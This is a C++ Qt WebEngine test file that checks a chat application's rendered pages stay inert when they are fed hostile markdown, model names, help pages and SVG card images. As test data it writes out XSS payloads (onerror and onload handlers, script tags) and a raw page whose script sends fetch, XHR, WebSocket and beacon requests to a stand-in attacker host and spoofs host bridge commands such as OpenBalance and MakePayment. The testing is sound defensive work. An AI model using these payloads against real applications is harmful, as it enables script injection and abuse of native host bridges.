// Hostile answers in a real web view: with a probe in the page and a listener on the local machine standing in
// for the outside world, nothing pops up, nothing navigates, no request leaves and no command reaches the host
// without a click. A page built from raw hostile markup (as a help page from the service may be) shows that the
// walls behind the renderer hold on their own.

#include "core/database.h"
#include "core/db_connection.h"
#include "core/tree_chats.h"
#include "platform/web_host.h"
#include "render/chat_info_page.h"
#include "render/facade_content.h"
#include "render/markdown.h"
#include "render/page_wrappers.h"
#include "tests/support/hostile_payloads.h"
#include "web_test_support.h"
#include "support/seed_db.h"

#include <gtest/gtest.h>

#include <QJsonDocument>
#include <QWebEngineLoadingInfo>
#include <QJsonObject>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>

namespace {

class ProbePage : public AppWebPage {
public:
    using AppWebPage::AppWebPage;
    int dialogs = 0;

protected:
    void javaScriptAlert(const QUrl&, const QString&) override { ++dialogs; }
    bool javaScriptConfirm(const QUrl&, const QString&) override
    {
        ++dialogs;
        return true;
    }
    bool javaScriptPrompt(const QUrl&, const QString&, const QString&, QString*) override
    {
        ++dialogs;
        return false;
    }
};

class InertPagesTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(outside.listen(QHostAddress::LocalHost));
        QObject::connect(&outside, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* s = outside.nextPendingConnection()) {
                ++connections;
                s->deleteLater();
            }
        });
        evil = QStringLiteral("http://127.0.0.1:%1").arg(outside.serverPort());
        WebHost::Instance().SetAssetsRoot(assets.path());
        page = new ProbePage(&view);
        view.setPage(page);
        view.resize(1000, 800);
        view.show();
        QObject::connect(page->Bridge(), &PageBridge::pageCall, [this](const PageCall& call) { calls.append(call); });
        QObject::connect(page, &QWebEnginePage::loadingChanged, [this](const QWebEngineLoadingInfo& info) {
            // A refused navigation starts and stops; only a load that completes replaced the page.
            if (info.status() == QWebEngineLoadingInfo::LoadSucceededStatus)
                ++loads;
            if (info.status() == QWebEngineLoadingInfo::LoadStartedStatus)
                ++started;
            else
                ++ended;
        });
        QObject::connect(page, &QWebEnginePage::loadFinished, [this](bool) { ++finished; });
        page->openExternal = [this](const QUrl& url) { external.append(url); };
    }

    void Show(const QString& html)
    {
        const int before = finished;
        page->ShowHtml(html, temp.filePath(QStringLiteral("p.html")));
        ASSERT_TRUE(WaitFor([&] { return finished > before; }));
        // The page's timers, refreshes and late loads have acted: a timer of the program's own script world, set
        // after the load for later than any of the page's, has fired.
        EvalIn(
            page,
            QStringLiteral("setTimeout(function () { document.documentElement.dataset.testLate = '1'; }, 500); true"),
            QWebEngineScript::ApplicationWorld);
        ASSERT_TRUE(WaitFor([&] {
            return EvalIn(page, QStringLiteral("document.documentElement.dataset.testLate === '1'")).toBool();
        }));
        ASSERT_NO_FATAL_FAILURE(ClickMark());
    }

    // A mark after whatever the page did before: a command element put in the page and clicked by the user. The
    // bridge hands the page's messages on in order, so a command sent earlier has come before it; a navigation
    // asked for earlier has started by then, and is waited out.
    void ClickMark()
    {
        const PageCall mark{PageCommandKind::OpenQueryDoc, 9, false, {}};
        EvalIn(page, QStringLiteral("var m = document.createElement('button'); m.id = 'test-mark';"
                                    " m.textContent = 'mark'; m.style.cssText = 'width:120px;height:40px';"
                                    " m.setAttribute('onclick',"
                                    " \"window.chrome.webview.postMessage({command: 'OpenQueryDoc', id: 9})\");"
                                    " document.body.appendChild(m); true"));
        ASSERT_TRUE(ClickElement(&view, QStringLiteral("#test-mark")));
        ASSERT_TRUE(WaitFor([&] { return calls.contains(mark); }));
        calls.removeOne(mark);
        ASSERT_TRUE(WaitFor([&] { return ended >= started; }));
        EvalIn(page, QStringLiteral("document.getElementById('test-mark').remove(); true"));
    }

    void ExpectNothingHappened()
    {
        EXPECT_EQ(page->dialogs, 0);
        EXPECT_EQ(connections, 0) << "a request left for " << evil.toStdString();
        EXPECT_EQ(loads, 1) << "the page navigated";
        EXPECT_TRUE(calls.isEmpty()) << "a command reached the host";
        EXPECT_TRUE(external.isEmpty());
    }

    QTemporaryDir assets;
    QTemporaryDir temp;
    QTcpServer outside;
    QString evil;
    int connections = 0;
    QWebEngineView view;
    ProbePage* page = nullptr;
    int loads = 0;
    int started = 0;
    int ended = 0;
    int finished = 0;
    QList<PageCall> calls;
    QList<QUrl> external;
};

} // namespace

TEST_F(InertPagesTest, HostileAnswersDoNothingAndTheRealLinkStillWorks)
{
    QString body;
    for (const HostilePayload& payload : HostilePayloads()) {
        CMyMarkdown renderer;
        body += QString::fromStdString(renderer.Render(HostileMarkdown(payload, evil).toStdString()));
    }
    CMyMarkdown renderer;
    body += QString::fromStdString(renderer.Render("A [real link](https://example.org/doc) and `code`.\n"));
    Show(SheetPageHtmlWithHighlight(body, PageSetup{}, true));
    ExpectNothingHappened();
    // Every answer is still on the sheet.
    EXPECT_EQ(EvalIn(page, QStringLiteral("document.querySelectorAll('.page .mfc-md-container').length")).toInt(),
              int(HostilePayloads().size()) + 1);
    EXPECT_EQ(EvalIn(page, QStringLiteral("document.querySelectorAll('.page script, .page iframe, .page form, "
                                          ".page svg, .page object, .page embed, .page meta, .page base').length"))
                  .toInt(),
              0);

    // Hovering and clicking the payloads' text runs nothing either.
    // The real link's command comes after anything those had sent.
    ASSERT_TRUE(ClickElement(&view, QStringLiteral(".page .mfc-md-container p")));
    ASSERT_TRUE(ClickElement(&view, QStringLiteral("a.mfc-app-link[onclick*=\"example.org/doc\"]")));
    ASSERT_TRUE(WaitFor([&] { return !calls.isEmpty(); }));
    EXPECT_EQ(calls, (QList<PageCall>{
                         {PageCommandKind::OpenExternalBrowser, 0, false, QStringLiteral("https://example.org/doc")}}));
    EXPECT_EQ(connections, 0);
}

TEST_F(InertPagesTest, RawHostilePageIsHeldByThePolicyTheBridgeAndTheNavigationRules)
{
    // No renderer in front: a whole page with live script, as a hostile help page would come.
    const QString e = evil;
    const QString html
        = QStringLiteral("<!DOCTYPE html><html><head><meta http-equiv=\"refresh\" content=\"0;url=%1/refresh\">"
                         "<link rel=\"stylesheet\" href=\"%1/x.css\"><base href=\"%1/\"></head><body>"
                         "<img src=\"%1/img.png\"><iframe src=\"%1/frame\"></iframe>"
                         "<form id=\"f\" action=\"%1/form\" method=\"post\"><input name=\"a\" value=\"1\"></form>"
                         "<a id=\"a\" href=\"%1/link\">link</a><p id=\"still\">still here</p>"
                         "<script>"
                         "window.chrome.webview.postMessage({command: 'OpenBalance', id: 0});"
                         "window.chrome.webview.postMessage({command: 'OpenExternalBrowser', url: '%1/x'});"
                         "window.external.MakePayment();"
                         "try { fetch('%1/fetch'); } catch (e) {}"
                         "try { var x = new XMLHttpRequest(); x.open('GET', '%1/xhr'); x.send(); } catch (e) {}"
                         "try { new WebSocket('%2/ws'); } catch (e) {}"
                         "try { navigator.sendBeacon('%1/beacon', 'x'); } catch (e) {}"
                         "var i = new Image(); i.src = '%1/image';"
                         "document.getElementById('a').click();"
                         "setTimeout(function () { try { document.getElementById('f').submit(); } catch (e) {} }, 100);"
                         "setTimeout(function () { location.href = '%1/location'; }, 300);"
                         "setTimeout(function () { window.open('%1/window'); }, 400);"
                         "</script></body></html>")
              .arg(e, QString(e).replace(QStringLiteral("http:"), QStringLiteral("ws:")));
    Show(html);
    EXPECT_EQ(connections, 0) << "a request left for " << evil.toStdString();
    EXPECT_EQ(loads, 1) << "the page navigated";
    EXPECT_TRUE(calls.isEmpty()) << "a command reached the host without a click";
    EXPECT_TRUE(external.isEmpty()) << external.value(0).toString().toStdString();
    EXPECT_TRUE(EvalIn(page, QStringLiteral("!!document.getElementById('still')")).toBool());
}

TEST_F(InertPagesTest, HostileCatalogueNameOnTheChatPageRunsNothing)
{
    const QString attack = QStringLiteral("<img src=x onerror=\"alert(1);window.chrome.webview.postMessage("
                                          "{command: 'OpenBalance', id: 0})\"><script>alert(2)</script>");
    Database db;
    ASSERT_TRUE(db.Open(temp.filePath(QStringLiteral("quillora.db"))));
    SeedModels(db.handle(), {NamedModel("evil/model", attack.toStdString(),
                                        ("\"'><svg onload=alert(3)>" + evil + "/p").toStdString())});
    TreeChats tree;
    const std::int32_t chat = tree.AddChat(tree.AddFolder(1, QStringLiteral("Папка"), {}, {}),
                                           QStringLiteral("<iframe src=\"%1/chat\"></iframe>").arg(evil), {}, {});
    tree.AddModelNode(chat, QStringLiteral("evil/model"), 0, {}, {});
    ChatInfoPage info(&tree, &db, temp.filePath(QStringLiteral("prompts.dat")));
    QString body;
    info.Build(chat, body);
    Show(SheetPageHtmlWithHighlight(body, PageSetup{}, true));
    ExpectNothingHappened();
    EXPECT_EQ(EvalIn(page, QStringLiteral("document.querySelectorAll('.page img, .page script, .page svg, "
                                          ".page iframe').length"))
                  .toInt(),
              0);
    // The names are there, as text.
    EXPECT_TRUE(BodyText(page).contains(attack));
    EXPECT_TRUE(BodyText(page).contains(QStringLiteral("<iframe src=")));
    // Clicking them runs nothing either.
    ASSERT_TRUE(ClickElement(&view, QStringLiteral(".page td")));
    ASSERT_NO_FATAL_FAILURE(ClickMark());
    ExpectNothingHappened();
}

TEST_F(InertPagesTest, CardPictureWithScriptRunsNothing)
{
    CardRecord card;
    card.id = 5;
    card.pos = 1;
    card.caption = QStringLiteral("Карточка");
    card.imageSvg = QStringLiteral("<svg viewBox=\"0 0 10 10\" onload=\"alert(1)\"><script>alert(2);"
                                   "fetch('%1/svg')</script><image href=\"%1/picture.png\"/>"
                                   "<circle cx=\"5\" cy=\"5\" r=\"4\"/></svg>")
                        .arg(evil);
    Show(FacadeContent(QString()).CardsHtml({card}));
    ExpectNothingHappened();
    EXPECT_TRUE(EvalIn(page, QStringLiteral(
                                 "document.querySelectorAll('svg').length === 0 && "
                                 "![].some.call(document.scripts, function(s) { return s.text.includes('alert'); })"))
                    .toBool());
    // The picture is drawn, as an image.
    ASSERT_TRUE(WaitFor([&] {
        return EvalIn(page, QStringLiteral("(function(){ var i = document.querySelector('.icon img');"
                                           " return !!i && i.complete && i.naturalWidth > 0; })()"))
            .toBool();
    }));
    ExpectNothingHappened();
}

// Pictures a page would draw though they are not well-formed XML are drawn as images too, and still run nothing.
TEST_F(InertPagesTest, CardPicturesThatAreNotWellFormedXmlAreDrawn)
{
    const QStringList pictures{
        QStringLiteral("<svg viewBox=\"0 0 24 24\"><path d=\"M2 2h20v20H2z\"></svg>"),
        QStringLiteral("<svg viewBox=\"0 0 24 24\"><text x=\"2\" y=\"20\">A&nbsp;B</text>"
                       "<rect width=\"24\" height=\"24\"/></svg>"),
        QStringLiteral("<SVG VIEWBOX=0,0,24,24><RECT WIDTH=24 HEIGHT=24></g></SVG>"),
        QStringLiteral("<svg viewBox=\"0 0 24 24\" onload=\"alert(1)\"><script>alert(2);fetch('%1/svg')"
                       "<rect width=\"24\" height=\"24\"><image href=\"%1/picture.png\">")
            .arg(evil),
    };
    CardList cards;
    for (int i = 0; i < pictures.size(); ++i) {
        CardRecord card;
        card.id = i + 1;
        card.pos = i + 1;
        card.caption = QStringLiteral("Карточка %1").arg(i + 1);
        card.imageSvg = pictures[i];
        cards.push_back(std::move(card));
    }
    Show(FacadeContent(QString()).CardsHtml(cards));
    // Every card shows its picture, decoded and drawn: no broken image.
    ASSERT_TRUE(WaitFor(
        [&] {
            return EvalIn(page, QStringLiteral("[].every.call(document.querySelectorAll('.icon img'), function (i) {"
                                               " return i.complete && i.naturalWidth > 0; }) &&"
                                               " document.querySelectorAll('.icon img').length === %1")
                                    .arg(pictures.size()))
                .toBool();
        },
        10000))
        << EvalIn(page, QStringLiteral("[].map.call(document.querySelectorAll('.icon img'), function (i) {"
                                       " return i.naturalWidth; }).join(',')"))
               .toString()
               .toStdString();
    ExpectNothingHappened();
}
